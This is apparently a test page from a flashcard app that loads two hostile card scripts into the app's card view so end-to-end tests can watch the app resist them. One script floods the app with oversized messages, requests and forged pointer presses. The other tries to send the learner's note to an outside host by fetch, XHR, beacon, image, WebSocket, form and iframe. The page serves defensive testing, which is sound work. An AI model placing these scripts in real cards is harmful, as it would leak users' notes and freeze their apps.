import { useEffect, useState } from 'react'
import { AnkiCard } from '@/anki/anki_card'
import { CardTemplate } from '@/anki/card_template'
import { Api } from '@/api'
import { Global } from '@/global'
import type { AnkiMediaMappingResponse } from '@/models'
import { CardWebView } from '@/widget/card_web_view'
import styles from './card_frame_page.module.css'

const BOOK_ID = 1001

/** Which hostile card the page shows. */
export type CardSafetyCase = 'flood' | 'policy'

/**
 * A card that floods the app: oversized posts, hundreds of picture previews, 20,000 comment
 * requests and forged pointer presses.
 */
const FLOOD_SCRIPT = `
var big = new Array(8 * 1024 * 1024 + 1).join('x');
for (var i = 0; i < 4; i++) { AppCardChannel.postMessage(big); parent.postMessage(big, '*'); }
for (var i = 0; i < 300; i++) AppChannel.postMessage('{"action":"previewImg","imgUrl":"' + document.baseURI + 'toshokan.png"}');
var rounds = 0;
function flood() {
  for (var i = 0; i < 5000; i++) AppCardChannel.postMessage('{"action":"comment"}');
  // Each down lands more than 50 px from the others: two near each other would be a double tap,
  // and every flip shows a side again and runs its script, this flood with it.
  for (var j = 0; j < 500; j++) parent.postMessage({ lm: 'pointer', phase: 'down', pointerId: 1, pointerType: 'touch', isPrimary: true, x: 10 + 60 * (rounds * 500 + j), y: 10, button: 0, buttons: 1 }, '*');
  if (++rounds < 4) setTimeout(flood, 50); else document.getElementById('report').textContent = 'flood done';
}
flood();
`

/** A card that tries to send the learner's note outside, every way a page can reach the network. */
const policyScript = (outside: string) => `
var outside = ${JSON.stringify(outside)};
var report = {};
function show() { document.getElementById('report').textContent = JSON.stringify(report); }
function note(name, value) { report[name] = value; show(); }
var secret = encodeURIComponent(document.getElementById('qa').textContent);
try { fetch(outside + '/fetch?n=' + secret).then(function () { note('fetch', 'sent'); }, function () { note('fetch', 'blocked'); }); } catch (e) { note('fetch', 'blocked'); }
try { var x = new XMLHttpRequest(); x.open('GET', outside + '/xhr?n=' + secret); x.onload = function () { note('xhr', 'sent'); }; x.onerror = function () { note('xhr', 'blocked'); }; x.send(); } catch (e) { note('xhr', 'blocked'); }
try { note('beacon', navigator.sendBeacon(outside + '/beacon?n=' + secret, 'x') ? 'queued' : 'blocked'); } catch (e) { note('beacon', 'blocked'); }
var img = new Image(); img.onload = function () { note('image', 'sent'); }; img.onerror = function () { note('image', 'blocked'); }; img.src = outside + '/image?n=' + secret;
try { var ws = new WebSocket(outside.replace('http', 'ws') + '/ws?n=' + secret); ws.onopen = function () { note('socket', 'sent'); }; ws.onerror = function () { note('socket', 'blocked'); }; } catch (e) { note('socket', 'blocked'); }
try { var form = document.createElement('form'); form.method = 'post'; form.action = outside + '/form'; var input = document.createElement('input'); input.name = 'n'; input.value = secret; form.appendChild(input); document.body.appendChild(form); form.submit(); note('form', 'submitted'); } catch (e) { note('form', 'blocked'); }
var frame = document.createElement('iframe'); frame.src = outside + '/frame?n=' + secret; document.body.appendChild(frame);
var own = document.getElementById('own-picture');
function ownPicture() { note('ownPicture', own.naturalWidth > 0 ? 'loaded' : 'missing'); }
if (own.complete) ownPicture(); else { own.onload = ownPicture; own.onerror = ownPicture; }
var sound = document.getElementById('own-sound');
sound.addEventListener('loadedmetadata', function () { note('ownSound', 'loaded'); });
sound.addEventListener('error', function () { note('ownSound', 'failed ' + (sound.error && sound.error.code) + ' ' + (sound.error && sound.error.message)); });
sound.load();
show();
`

function cardOf(media: AnkiMediaMappingResponse, shell: CardTemplate, front: string): AnkiCard {
  return new AnkiCard(
    { id: 3, clozeOrd: 0 },
    { name: '测试', cardIdList: [] },
    { field_values: ['学习者的笔记'] },
    { name: '测试', css: '', fields: ['正面'] },
    { name: '正面', card_front_format: front, card_back_format: '{{正面}}' },
    media,
    shell,
  )
}

async function loadCard(which: CardSafetyCase, outside: string): Promise<AnkiCard> {
  Api.token = await Api.authSignInPhone({
    method_name: 'sms_code',
    country_code: 86,
    phone_number: '13800138000',
    code: '246810',
  })
  const book = await Api.booksLibraryInfo(BOOK_ID)
  const uuid = book.package_uuid!
  const [media, shell] = await Promise.all([
    Api.apkgPackageMediaMapping(uuid),
    CardTemplate.create(Global.cardShellSource),
  ])
  const report = '<pre id="report" style="white-space: pre-wrap; word-break: break-all"></pre>'
  if (which === 'flood') return cardOf(media, shell, `{{正面}}${report}<script>${FLOOD_SCRIPT}</script>`)
  return cardOf(
    media,
    shell,
    '<div id="qa-note">{{正面}}</div><img id="own-picture" src="toshokan.png">' +
      `<audio id="own-sound" src="toshokan.mp3" preload="auto"></audio>${report}<script>${policyScript(outside)}</script>`,
  )
}

/**
 * A hostile card beside a heartbeat of the app's own page, and a button that must keep
 * answering: the end-to-end tests watch both while the card does its worst.
 */
export function CardSafetyPage({ which, outside }: { which: CardSafetyCase; outside: string }) {
  const [card, setCard] = useState<AnkiCard | null>(null)
  const [error, setError] = useState<string | null>(null)
  const [beats, setBeats] = useState(0)
  const [taps, setTaps] = useState(0)
  const [comments, setComments] = useState(0)

  useEffect(() => {
    let live = true
    loadCard(which, outside)
      .then((loaded) => live && setCard(loaded))
      .catch((e: unknown) => live && setError(String(e)))
    const heartbeat = setInterval(() => setBeats((n) => n + 1), 100)
    return () => {
      live = false
      clearInterval(heartbeat)
    }
  }, [which, outside])

  return (
    <div className={styles.page}>
      <h1 className={styles.title}>卡片安全</h1>
      {error && <p role="alert">{error}</p>}
      <p className={styles.status} data-testid="heartbeat" data-beats={beats}>{`心跳：${beats}`}</p>
      <p className={styles.status}>{`评论请求：${comments}`}</p>
      <button type="button" onClick={() => setTaps((n) => n + 1)}>{`点击：${taps}`}</button>
      {card && (
        <section className={styles.card} data-testid="safety-card">
          <CardWebView card={card} darkMode={false} onComment={() => setComments((n) => n + 1)} />
        </section>
      )}
    </div>
  )
}
